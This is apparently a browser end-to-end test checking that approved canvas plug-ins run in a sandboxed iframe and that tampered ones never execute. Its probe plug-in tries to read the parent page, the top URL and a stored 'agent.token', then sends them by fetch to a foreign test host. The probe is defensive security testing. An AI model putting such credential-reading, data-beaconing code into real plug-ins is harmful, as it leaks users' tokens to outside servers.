// Node plug-ins in Chromium: an approved plug-in stored on the device starts in its own sandboxed
// frame on the runner origin when a canvas opens, registers its node type, and reaches nothing of
// the app; a stored text altered after approval never runs.
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { canvasNode, canvasRecord, putCanvases } from '@quillmar/fake-device/demo/canvas.js';
import { waitFor } from '../harness.mjs';

const digest = (text) => createHash('sha256').update(text, 'utf8').digest('hex');

// setup reports, to the outside listener, what the frame could reach of the app
const probeModule = (foreign, id) => `
  const tryRead = (read) => { try { return String(read() ?? 'none'); } catch { return 'refused'; } };
  export default {
    id: '${id}',
    nodes: [{ type: '${id}-node', title: '探针' }],
    async setup() {
      const seen = {
        origin: self.origin,
        parentDocument: tryRead(() => parent.document.title),
        topAddress: tryRead(() => top.location.href),
        storage: tryRead(() => localStorage.getItem('agent.token')),
      };
      await fetch('${foreign}/dl/${id}?' + new URLSearchParams(seen));
    },
  };`;

const stored = (id, source, approvedText = source) => ({
  id, name: id, version: '1.0.0', description: '', url: `https://plugins.test/${id}.js`, source,
  enabled: true, official: false, local: false, installedAt: '2026-01-05T08:00:00.000Z', approvedDigest: digest(approvedText),
});

export const tests = [
  {
    name: 'canvas plug-ins: an approved plug-in runs in its runner frame, registers its node and cannot reach the app; an altered one never runs',
    async run(h) {
      const foreign = h.fake.foreign.url;
      const start = h.fake.foreign.requests.length;
      const approved = probeModule(foreign, 'probe');
      const altered = probeModule(foreign, 'altered');
      const list = [stored('probe', approved), stored('altered', altered, `${altered}\n// as approved`)];
      ((h.fake.state.appsArea ??= {}).kv ??= {})['infinite-canvas'] = { 'app_state::infinite-canvas:plugin_store': JSON.stringify(list) };
      putCanvases(h.fake.state, [canvasRecord('canvas-plugins', '插件画布', [canvasNode('p1', 'probe-node', 0, 0, 340, 240, '探针')])]);

      const { page, token } = await h.open({});
      await page.locator('[data-testid="main-layout"]').waitFor();
      await page.locator('[data-nav="image"]').click();
      await page.locator('[data-testid="canvas-links"] button', { hasText: '插件画布' }).click();

      await waitFor(() => h.fake.foreign.requests.slice(start).some((r) => r.path === '/dl/probe'), { what: 'the plug-in setup ran' });
      const probe = h.fake.foreign.requests.slice(start).find((r) => r.path === '/dl/probe');
      assert.deepEqual(Object.fromEntries(new URLSearchParams(probe.query)), { origin: 'null', parentDocument: 'refused', topAddress: 'refused', storage: 'refused' });
      assert.equal(probe.headers.referer, undefined);
      assert.ok(!JSON.stringify(probe.headers).includes(token), 'no device token reaches the plug-in');

      const frame = page.locator('iframe[src*="/canvas-runner/"]');
      assert.equal(await frame.count(), 1, 'one host frame: the altered plug-in got none');
      assert.equal(await frame.getAttribute('sandbox'), 'allow-scripts');
      assert.match(await frame.getAttribute('src'), /\/canvas-runner\/plugin\/host\.html$/);
      await waitFor(async () => !(await page.locator('[data-node-id="p1"]').textContent()).includes('缺少插件'), { what: 'the plug-in node type known' });
      assert.ok(!h.fake.foreign.requests.slice(start).some((r) => r.path === '/dl/altered'), 'the altered text never ran');
      assert.deepEqual(await h.endTest(), []);
    },
  },
];
